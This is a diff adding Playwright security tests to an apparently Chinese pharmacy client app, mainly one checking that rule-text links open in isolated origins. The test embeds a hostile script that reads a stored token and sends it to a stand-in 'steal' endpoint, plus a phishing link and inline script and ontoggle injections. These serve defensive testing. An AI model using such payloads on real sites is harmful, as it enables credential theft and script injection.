@@ -104,6 +104,73 @@ it('a rule whose text lays a link over the whole screen keeps the link in its bo
   await page.close()
 })
 
+it('a link of a rule never takes the client’s window: a web address opens in the system browser, a page of the web host there runs in an origin of its own', async () => {
+  // the web host's about-us text turned hostile: its script reads the store and sends what it found elsewhere
+  env.stand.state.texts.aboutUs =
+    '<p>关于我们</p><script>var t; try { t = "read " + localStorage.getItem("hykh.token") } catch (e) { t = "refused " + e.name }' +
+    ` document.title = t; new Image().src = "${ELSEWHERE}steal?" + encodeURIComponent(t)</script>`
+  const rule = env.stand.state.rules[1]
+  rule.ruleText =
+    '<p><a href="./web/pharmacy/aboutus/">相对地址</a></p>' +
+    `<p><a href="${env.url}web/pharmacy/aboutus/" target="_top">平台页面</a></p>` +
+    `<p><a href="${ELSEWHERE}phish" target="_self">领取奖品</a></p>` +
+    '<details open ontoggle="window.ranInClient = 1"><summary>详情</summary></details><p><script>window.ranInClient = 2</script>规则正文</p>'
+  const context = '规则链接已更新'
+  sendMessage(context, `details/rulecenter/ruledetails?id=${rule.id}`)
+  const { page, left } = await freshLogin()
+  const stolen: string[] = []
+  await env.context.route(`${ELSEWHERE}**`, (route) => {
+    stolen.push(route.request().url())
+    return route.fulfill({ status: 200, contentType: 'text/html', body: '<p>elsewhere</p>' })
+  })
+  const opened: Page[] = []
+  const onPage = (p: Page) => void opened.push(p)
+  env.context.on('page', onPage)
+  await openMessage(page, context)
+  await waitForScreen(page, 'details/rulecenter/ruledetails')
+  await top(page).getByText('规则正文').waitFor()
+  // the platform's outside browser is the only way out: every address it is asked to open is noted
+  await page.evaluate(() => {
+    const asked: string[] = []
+    const open = window.open.bind(window)
+    Object.assign(window, { askedToOpen: asked })
+    window.open = (url?: string | URL, ...rest: [string?, string?]) => {
+      asked.push(String(url))
+      return open(url, ...rest)
+    }
+  })
+  const where = page.url()
+
+  // taps in order: had the relative link opened anything, it would come first
+  await tapOnTop(page, '相对地址')
+  await tapOnTop(page, '平台页面')
+  await tapOnTop(page, '领取奖品')
+  await expect.poll(() => opened.length).toBe(2)
+  expect(opened.map((p) => p.url())).toEqual([`${env.url}web/pharmacy/aboutus/`, `${ELSEWHERE}phish`])
+  expect(await page.evaluate(() => (window as unknown as { askedToOpen: string[] }).askedToOpen)).toEqual([
+    `${env.url}web/pharmacy/aboutus/`,
+    `${ELSEWHERE}phish`,
+  ])
+
+  // the web host's page shows in its new tab, but its script runs in an origin of its own
+  const webPage = opened[0]
+  await webPage.waitForLoadState('load')
+  await expect.poll(() => webPage.title()).toBe('refused SecurityError')
+  for (const p of opened) expect(await p.evaluate(() => window.opener)).toBeNull()
+  await expect.poll(() => stolen.filter((u) => u.includes('steal'))).toEqual([`${ELSEWHERE}steal?refused%20SecurityError`])
+
+  // the client's window stayed where it was, and nothing of the text ran in it
+  expect(page.url()).toBe(where)
+  expect(await currentScreen(page)).toBe(`details/rulecenter/ruledetails?id=${rule.id}`)
+  expect(await page.evaluate(() => (window as unknown as { ranInClient?: number }).ranInClient)).toBeUndefined()
+  expect(left).toEqual([])
+  expect(await env.errors(page)).toEqual([])
+  env.context.off('page', onPage)
+  await env.context.unroute(`${ELSEWHERE}**`)
+  for (const p of opened) await p.close()
+  await page.close()
+})
+
 it('a message link to the update screen with a forged version card opens the message, never the card', async () => {
   const forged = { url: `${ELSEWHERE}app.apk`, text: '重要安全更新，请立即安装', version: '9.9.9', versionNum: 999, force: true }
   const context = '您的应用需要升级，点击查看'
@@ -187,12 +254,13 @@ it('a page of the web host cannot read the client’s store nor take the client�
   await page.close()
 })
 
-it('"我的客服" calls the number chosen in the sheet', async () => {
+it('"我的客服" calls the number chosen in the sheet, an extension after a pause, and offers no text that is not a number', async () => {
+  const kept = [...env.stand.state.customerPhones]
+  env.stand.state.customerPhones.splice(0, kept.length, '400-826-0918', '客服热线', '0571-8691 0200 转 8')
   const { page } = await freshLogin()
   await tapOnTop(page, '我的')
   await waitForScreen(page, 'pages/tabbar/my/my')
-  const numbers = env.stand.state.customerPhones
-  expect(numbers.length).toBeGreaterThan(1)
+  const numbers = ['400-826-0918', '0571-8691 0200 转 8']
   const calls: string[] = []
   const onRequest = (request: Request) => {
     if (request.url().startsWith('tel:')) calls.push(request.url())
@@ -210,9 +278,10 @@ it('"我的客服" calls the number chosen in the sheet', async () => {
   // the browser hands the tel: link to the dialler (headless Chromium takes no input once it has)
   await tapOnTop(page, '我的客服')
   await sheet.getByText(numbers[1], { exact: true }).click()
-  await expect.poll(() => calls).toEqual([`tel:${numbers[1].replace(/[^0-9+]/g, '')}`])
+  await expect.poll(() => calls).toEqual(['tel:057186910200,8'])
   expect(await currentScreen(page)).toBe('pages/tabbar/my/my')
   page.off('request', onRequest)
+  env.stand.state.customerPhones.splice(0, 3, ...kept)
   expect(await env.errors(page)).toEqual([])
   await page.close()
 })
